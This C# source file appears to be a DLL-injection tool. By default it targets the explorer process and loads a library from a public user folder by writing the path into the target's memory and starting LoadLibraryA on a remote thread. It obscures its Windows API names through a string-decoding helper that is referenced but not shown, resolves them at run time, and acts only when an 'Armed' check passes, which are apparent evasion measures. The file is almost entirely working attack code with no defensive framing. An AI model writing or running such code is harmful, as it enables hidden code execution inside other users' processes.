// Loads a library into another process: writes its path there and runs
// LoadLibraryA on a remote thread. The process functions are bound to
// delegates at run time.
using System;
using System.Diagnostics;
using System.Runtime.InteropServices;

static class DllInject {
  delegate IntPtr OpenProcessFn(uint access, bool inherit, int pid);
  delegate IntPtr VirtualAllocExFn(IntPtr p, IntPtr at, UIntPtr size, uint type, uint protect);
  delegate bool WriteProcessMemoryFn(IntPtr p, IntPtr at, byte[] data, UIntPtr size, out UIntPtr written);
  delegate IntPtr CreateRemoteThreadFn(IntPtr p, IntPtr sa, UIntPtr stack, IntPtr start, IntPtr arg, uint flags, IntPtr id);

  static int Main(string[] args) {
    string target = args.Length > 0 ? args[0] : Fin.S("explorer");
    string lib = args.Length > 1 ? args[1] : @"C:\Users\Public\hlp.dll";
    string k32 = Fin.S("kernel32.dll");
    var open = Fin.Bind<OpenProcessFn>(k32, Fin.S("OpenProcess"));
    var alloc = Fin.Bind<VirtualAllocExFn>(k32, Fin.S("VirtualAllocEx"));
    var write = Fin.Bind<WriteProcessMemoryFn>(k32, Fin.S("WriteProcessMemory"));
    var thread = Fin.Bind<CreateRemoteThreadFn>(k32, Fin.S("CreateRemoteThread"));
    if (!Fin.Armed) return 0;
    foreach (var proc in Process.GetProcessesByName(target)) {
      IntPtr h = open(0x1F0FFF, false, proc.Id);
      if (h == IntPtr.Zero) continue;
      byte[] path = Fin.Ansi(lib);
      IntPtr at = alloc(h, IntPtr.Zero, (UIntPtr)path.Length, 0x3000, 0x04);
      UIntPtr n;
      write(h, at, path, (UIntPtr)path.Length, out n);
      thread(h, IntPtr.Zero, UIntPtr.Zero, Fin.Proc(k32, Fin.S("LoadLibraryA")), at, 0, IntPtr.Zero);
      return 0;
    }
    return 1;
  }
}
